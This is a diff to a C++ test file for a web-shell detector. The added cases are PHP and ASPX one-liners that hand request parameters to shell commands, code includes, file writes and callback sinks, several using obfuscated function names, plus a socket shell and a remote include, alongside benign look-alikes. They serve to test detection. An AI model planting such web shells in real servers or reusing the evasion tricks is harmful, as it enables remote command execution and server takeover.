@@ -91,6 +91,22 @@ TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
         {"aspx", "<%@ Page Language=\"Jscript\" %><% eval(Request.Item[\"x\"], \"unsafe\"); %>", "aspx.request-to-eval"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var b = Convert.FromBase64String(Request.Form[\"d\"]);\n"
                  "System.Reflection.Assembly.Load(b).CreateInstance(\"P\"); %>", "aspx.request-to-assembly"},
+        // Commands run past PHP's own functions: a shell's arguments, COM on Windows, the C library through FFI.
+        {"php", "<?php pcntl_exec('/bin/sh', array('-c', $_GET['c']));", "php.request-to-exec"},
+        {"php", "<?php $w = new COM('WScript.Shell'); $e = $w->exec('cmd /c ' . $_GET['c']); echo $e->StdOut->ReadAll();",
+         "php.request-to-exec"},
+        {"php", "<?php $s = new \\COM(\"Shell.Application\"); $s->ShellExecute('cmd.exe', '/c ' . $_POST['c'], '', 'open', 0);",
+         "php.request-to-exec"},
+        {"php", "<?php $ffi = FFI::cdef('int system(const char *command);'); $ffi->system($_GET['c']);", "php.request-to-exec"},
+        {"php", "<?php $x = new COM('Excel.Application'); $x->Run($_GET['macro']); $ffi = FFI::cdef('int abs(int);');"
+                " $ffi->abs($_GET['n']);", ""},
+        // Code read from the request by a stream: php://input, or a data: URI that the visitor's text ends.
+        {"php", "<?php include 'data://text/plain;base64,' . $_GET['c'];", "php.request-to-include"},
+        {"php", "<?php require_once('php://input');", "php.request-to-include"},
+        {"php", "<?php $f = new SplFileObject($_GET['f'], 'w'); $f->fwrite($_POST['d']);", "php.request-to-file"},
+        {"php", "<?php $f = new SplFileObject('cache/' . $_GET['id'] . '.txt', 'w'); $f->fwrite($_POST['d']);", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var t = Type.GetTypeFromProgID(\"WScript.Shell\");\n"
+                 "dynamic s = Activator.CreateInstance(t); s.Run(\"cmd /c \" + Request[\"c\"]); %>", "aspx.request-to-process"},
     });
 }
 
@@ -175,6 +191,29 @@ TEST(ShellDetector, SinksNamedAtRunTime) {
          "php.callback-sink"},
         {"php", "<?php $off = explode(',', 'exec,system'); foreach ($off as $f) if (function_exists($f)) $on[] = $f;", ""},
         {"php", "<?php $p = explode('|', 'en|de'); $h = 'lang_' . $p[0]; $h($_GET['t']);", ""},
+        // Callbacks PHP calls less often by name: FILTER_CALLBACK, the sort methods of ArrayObject, the
+        // replacements of preg_replace_callback_array, an autoloader, a closure made from a name.
+        {"php", "<?php filter_var($_REQUEST['x'], FILTER_CALLBACK, array('options' => 'assert'));", "php.callback-sink"},
+        {"php", "<?php filter_var_array(array('t' => $_REQUEST['x']), array('t' => array('filter' => FILTER_CALLBACK,"
+                " 'options' => 'assert')));", "php.callback-sink"},
+        {"php", "<?php $o = array('options' => 'system'); echo filter_input(INPUT_POST, 'c', FILTER_CALLBACK, $o);",
+         "php.callback-sink"},
+        {"php", "<?php $a = new ArrayObject(array('x', $_REQUEST['x'])); $a->uasort('assert');", "php.callback-sink"},
+        {"php", "<?php preg_replace_callback_array(array('/.+/' => 'system'), $_GET['c']);", "php.callback-sink"},
+        {"php", "<?php spl_autoload_register('system'); class_exists($_GET['c']);", "php.callback-sink"},
+        {"php", "<?php $f = Closure::fromCallable('system'); $f($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php echo filter_var($_GET['q'], FILTER_CALLBACK, array('options' => 'strtolower'));\n"
+                "$a->uasort(array($this, 'byDate')); preg_replace_callback_array(array('/a/' => 'up'), $t);", ""},
+        // Names kept in constants, or taken from lists and formats written out.
+        {"php", "<?php define('F', 'sys' . 'tem'); $f = F; $f($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php define('F', 'assert'); $f = constant('F'); $f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $f = sprintf('%s%s', 'sys', 'tem'); $f($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php $f = implode('', array('sy', 'st', 'em')); $f($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php $f = join(array('as', 'sert')); $f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $f = current(array('system')); $f($_GET['c']); $g = array_pop(array('x', 'assert')); $g($_POST['x']);",
+         "php.runtime-sink-name"},
+        {"php", "<?php define('LOG', 'syslog'); $f = LOG; $f(LOG_INFO, $_GET['m']); $h = sprintf('%s_%d', 'on', 3); $h($_GET['x']);", ""},
+        {"php", "<?php $f = implode('', array('sys', 'tem', 'x' => $y, 'x' => 'z')); $f('id');", ""},
         {"asp", "<% Set o = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\") %>", "asp.runtime-object-name"},
         {"asp", "<script runat=server language=javascript>var F = {'E': eval}; F.E(x);</script>", "asp.eval-alias"},
     });
@@ -248,6 +287,7 @@ TEST(ShellDetector, SocketsWithAShell) {
         {"php", "<?php $s = fsockopen($_POST['ip'], 21); while (!feof($s)) { $l = fgets($s, 8192); fputs($s, `$l`); }",
          "php.socket-shell"},
         {"php", "<?php $t = file_get_contents('http://example.com/task.txt'); echo `{$t}`;", "php.remote-code"},
+        {"php", "<?php include('http://example.com/x.txt');", "php.remote-code"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
